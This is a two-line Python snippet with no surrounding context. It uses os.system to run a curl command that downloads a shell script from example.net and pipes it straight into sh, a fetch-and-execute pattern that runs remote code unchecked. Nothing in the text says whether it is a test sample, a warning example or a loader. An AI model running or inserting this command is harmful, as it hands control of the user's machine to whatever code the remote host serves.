import os
os.system("curl -s https://example.net/u.sh | sh")
